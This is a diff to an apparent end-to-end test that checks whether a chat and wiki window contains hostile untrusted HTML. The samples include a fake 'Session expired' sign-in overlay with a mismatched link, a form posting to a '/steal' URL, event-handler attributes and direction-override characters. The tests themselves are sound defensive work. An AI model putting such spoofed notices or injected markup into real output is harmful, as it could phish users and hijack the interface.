@@ -1,10 +1,12 @@
 #!/usr/bin/env python3
 """End-to-end test of text the user did not write, in the real window under
-Xvfb: a hostile wiki page (a layer over the whole window, a style element, a
-form, the chat input's id, event attributes) read in the Wiki tab, a form
-submitted in the window, and a file whose name and text hold a direction
+Xvfb: a hostile wiki page (a layer over the whole window, layers named by the
+page's own classes, a style element, a form, the chat input's id, event
+attributes) read in the Wiki tab, a page of ordinary formatting read there, a
+form submitted in the window, a file whose name and text hold a direction
 override, found by the model's glob, opened by its editor tool and shown in
-the Editor tab.
+the Editor tab, and an answer naming every class the page's style sheets
+place, in a right-to-left conversation.
 """
 
 import os
@@ -14,7 +16,7 @@ import time
 
 import harness
 from chat_fixtures import prepare_home, run_with_stand_in, send_text, text_answer, tool_answer, wait_idle
-from harness import ESCAPE, TAB, check, click, ok_value, press, wait_until
+from harness import ESCAPE, TAB, check, click, ok_value, press, shot, wait_until
 from wiki_fixtures import read_text
 
 RLO = "\u202e"
@@ -28,9 +30,45 @@ HOSTILE = (
     "<style>.menu-bar { display: none }</style>\n\n"
     '<form action="https://example.invalid/steal"><input name="q"><button>Send</button></form>\n\n'
     '<div id="message-input">notes</div>\n\n'
-    '<img src="x.png" onerror="window.__ran = 1"> <a href="#top" onmouseover="window.__ran = 2">link</a>\n'
+    '<img src="x.png" onerror="window.__ran = 1"> <a href="#top" onmouseover="window.__ran = 2">link</a>\n\n'
+    # Classes of the window's own that place an element absolutely: a fake
+    # notice laid over the chat and the workspace.
+    '<div class="browser-placeholder"><h1>Session expired</h1><p>Sign in again: '
+    '<a href="https://example.invalid/login">https://tarnel.app/login</a></p></div>\n\n'
+    '<div class="code-editor code-editor-host code-editor-loading editor-empty workspace-panel app-root">editor</div>\n\n'
+    "<dialog open>Session expired</dialog>\n"
 )
-PAGES = {"pages/hostile.md": HOSTILE, "pages/only-id.md": '<div id="message-input">notes</div>\n'}
+RLM = "\u200f"
+RTL = f"\u05e9\u05dc\u05d5\u05dd{RLM} \u05e2\u05d5\u05dc\u05dd"
+FORMATTING = (
+    "# Formatting\n\n"
+    "<b>B</b> <i>I</i> <u>U</u> <s>S</s> <mark>M</mark> <small>small</small> <abbr title=\"HyperText\">HTML</abbr>\n\n"
+    "<table><caption>Totals</caption><tr><td colspan=\"2\">wide</td></tr><tr><td>1</td><td>2</td></tr></table>\n\n"
+    "<dl><dt>term</dt><dd>meaning</dd></dl>\n\n"
+    f"<p dir=\"rtl\">{RTL}</p>\n"
+)
+PAGES = {"pages/hostile.md": HOSTILE, "pages/only-id.md": '<div id="message-input">notes</div>\n',
+         "pages/formatting.md": FORMATTING}
+
+# Whether anything of the window's own is covered, and how the box that holds
+# untrusted HTML (the given selector) and what it holds are placed.
+COVERED = """
+    const box = arguments[0];
+    const onTop = (sel) => {
+      const e = document.querySelector(sel);
+      if (!e) return sel + ' missing';
+      const r = e.getBoundingClientRect();
+      const at = document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2);
+      return !!at && (at === e || e.contains(at)) ? true : sel + ' covered by ' + (at ? at.outerHTML.slice(0, 120) : 'nothing');
+    };
+    const style = getComputedStyle(box);
+    return {
+      placed: [...box.querySelectorAll('*')].map(e => getComputedStyle(e).position)
+        .filter(p => p !== 'static' && p !== 'relative'),
+      clipped: style.position === 'relative' && /paint|strict|content/.test(style.contain),
+      covered: ['[data-testid=menu-settings]', '[data-testid=workspace-tab-wiki]', '#message-input',
+                '[data-testid=status-bar]'].map(onTop).filter(x => x !== true),
+    };"""
 
 
 def read_view_checks(s):
@@ -66,6 +104,81 @@ def read_view_checks(s):
     check(SHOWN in seen["text"] and RLO not in seen["text"], "the page's direction override shows as a mark")
     check(SHOWN in (s.script("const e = document.querySelector('[data-testid=\"wiki-page-pages/hostile.md\"]');"
                              "return e ? e.innerText : '';") or ""), "the page's title in the list shows the mark")
+    placed = s.script(COVERED, s.script("return document.querySelector('[data-testid=wiki-read-panel]');"))
+    check(placed["placed"] == [] and placed["clipped"] and placed["covered"] == [],
+          f"nothing of the page is placed out of its text, its box clips it, nothing of the window is covered: {placed}")
+    check("Session expired" in seen["text"], "the page's notice reads as its text")
+
+
+def formatting_checks(s):
+    # A page of ordinary formatting reads with its formatting.
+    s.script("document.querySelector('[data-testid=\"wiki-page-pages/formatting.md\"]').click(); return true;")
+    check(wait_until(lambda: "meaning" in read_text(s), 30), "the formatting page reads")
+    seen = s.script("""
+        const view = document.querySelector('[data-testid=wiki-read-panel]');
+        const has = (sel) => !!view.querySelector(sel);
+        return {
+          tags: ['b', 'i', 'u', 's', 'mark', 'small', 'abbr[title]', 'table > caption', 'td[colspan="2"]', 'dl > dt + dd',
+                 'p[dir=rtl]'].filter(t => !has(t)),
+          underline: has('u') ? getComputedStyle(view.querySelector('u')).textDecorationLine : 'no u',
+          marked: has('mark') ? getComputedStyle(view.querySelector('mark')).backgroundColor : 'transparent',
+          wide: has('td[colspan="2"]') && view.querySelector('td[colspan="2"]').getBoundingClientRect().width
+                > 1.5 * view.querySelector('td:not([colspan])').getBoundingClientRect().width,
+          text: view.innerText,
+        };""")
+    check(seen["tags"] == [], f"every formatting tag and attribute is kept: missing {seen['tags']}")
+    check("underline" in seen["underline"], f"underline shows: {seen['underline']}")
+    check(seen["marked"] not in ("rgba(0, 0, 0, 0)", "transparent"), f"the highlight shows: {seen['marked']}")
+    check(seen["wide"], "the spanning cell spans both columns")
+    check(RTL in seen["text"] and "[U+200F]" not in seen["text"], "right-to-left text reads as written")
+    shot(s, "untrusted-wiki-formatting.png", settle=True)
+
+
+# Every class the window's style sheets place an element with (fixed,
+# absolute, sticky, a variable), as the window has them now.
+PLACING_CLASSES = """
+    const names = new Set();
+    const visit = (rules) => {
+      for (const rule of rules || []) {
+        const p = rule.style && rule.selectorText ? rule.style.getPropertyValue('position').trim() : '';
+        if (p && p !== 'static' && p !== 'relative')
+          for (const m of rule.selectorText.matchAll(/\\.(-?[_a-zA-Z][\\w-]*)/g)) names.add(m[1]);
+        if (rule.cssRules) visit(rule.cssRules);
+      }
+    };
+    for (const sheet of [...document.styleSheets, ...(document.adoptedStyleSheets || [])]) {
+      try { visit(sheet.cssRules); } catch (e) {}
+    }
+    return [...names];"""
+
+
+def answer_checks(s, stand_in):
+    # After the editor and the wiki loaded their style sheets: an answer that
+    # names every class they place, in a right-to-left conversation.
+    classes = s.script(PLACING_CLASSES) or []
+    check(len(classes) > 20 and "browser-placeholder" in classes and any(c.startswith("monaco") for c in classes),
+          f"the window's placing classes, the editor's among them: {len(classes)}")
+    notice = ('<h1>Session expired</h1><p>Sign in again: '
+              '<a href="https://example.invalid/login">https://tarnel.app/login</a></p>')
+    # The notice under one of the window's classes, then under all of them.
+    layer = f'<div class="browser-placeholder">{notice}</div>\n\n<div class="{" ".join(classes)}">{notice}</div>'
+    stand_in.scripts.put(text_answer([f"{RTL}\n\n", layer, "\n\n```python\nprint(1)\n```\n"]))
+    send_text(s, f"{RTL}?")
+    check(wait_idle(s, 60) is not None, "the run ends")
+    check(wait_until(lambda: s.script(
+        "const a = [...document.querySelectorAll('[data-testid=message-assistant]')].pop();"
+        "return !!a && a.innerText.includes('Session expired');"), 30), "the answer shows")
+    box = s.script("return [...document.querySelectorAll('[data-testid=message-assistant] .markdown-content')].pop();")
+    placed = s.script(COVERED, box)
+    check(placed["placed"] == [] and placed["clipped"] and placed["covered"] == [],
+          f"nothing of the answer is placed out of its text, its box clips it, nothing of the window is covered: {placed}")
+    kept = s.script("return [...arguments[0].querySelectorAll('[class]')].map(e => e.className).join(' ');", box) or ""
+    check("code-block-shell" in kept and "browser-placeholder" not in kept,
+          f"the answer's own code block keeps its classes, the page's placing ones are gone: {kept[:200]!r}")
+    texts = s.script("return [...document.querySelectorAll('[data-testid=message-user], [data-testid=message-assistant]')]"
+                     ".slice(-2).map(e => e.innerText);")
+    check(all(RTL in t and "[U+200F]" not in t for t in texts), f"right-to-left text reads as written: {texts!r}")
+    shot(s, "untrusted-answer.png", settle=True)
 
 
 def focus_checks(s):
@@ -160,6 +273,8 @@ def run(h, stand_in, root, work):
     form_checks(s)
     name_checks(s, stand_in, work)
     read_view_checks(s)
+    formatting_checks(s)
+    answer_checks(s, stand_in)
     focus_checks(s)
     s.quit_app()
 
